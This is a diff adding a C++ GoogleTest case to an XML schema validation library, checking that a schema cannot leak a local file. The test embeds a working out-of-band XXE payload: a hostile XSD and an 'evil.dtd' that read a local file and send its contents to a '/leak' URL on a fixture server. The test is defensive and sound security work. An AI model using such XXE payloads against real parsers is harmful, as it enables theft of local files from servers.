@@ -2,6 +2,7 @@
 #include <fstream>
 #include <memory>
 #include <string>
+#include <vector>
 
 #include <gtest/gtest.h>
 
@@ -226,6 +227,28 @@ TEST(DocumentValidate, ADocumentCannotSendALocalFileOut) {
 
     EXPECT_TRUE(server.Requests().empty()) << server.Requests().front();
     std::remove(path.c_str());
+}
+
+// The same through a schema, which a document can name for itself.
+TEST(SchemaCacheAdd, ASchemaCannotSendALocalFileOut) {
+    zv::test::HttpFixtureServer server(XsdData(""));
+    server.Serve("/evil.dtd", 200,
+                 "<!ENTITY % all \"<!ENTITY &#x25; send SYSTEM '" + server.Url("/leak?d=%file;") +
+                     "'>\">\n%all;\n%send;\n");
+    server.Serve("/hostile.xsd", 200,
+                 "<?xml version=\"1.0\"?>\n<!DOCTYPE xs:schema [\n<!ENTITY % file SYSTEM \"" + XsdData("kod.txt") +
+                     "\">\n<!ENTITY % dtd SYSTEM \"" + server.Url("/evil.dtd") +
+                     "\">\n%dtd;\n]>\n<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\">"
+                     "<xs:element name=\"Deklaracja\" type=\"xs:string\"/></xs:schema>\n");
+
+    SchemaCache cache;
+    try {
+        cache.add("", server.Url("/hostile.xsd"));
+    } catch (const XsdError&) {
+        // Refusing the schema is as good as ignoring its DTD.
+    }
+
+    EXPECT_EQ(server.Requests(), std::vector<std::string>{"/hostile.xsd"});
 }
 
 // The document's own xsi:noNamespaceSchemaLocation, relative to the document.
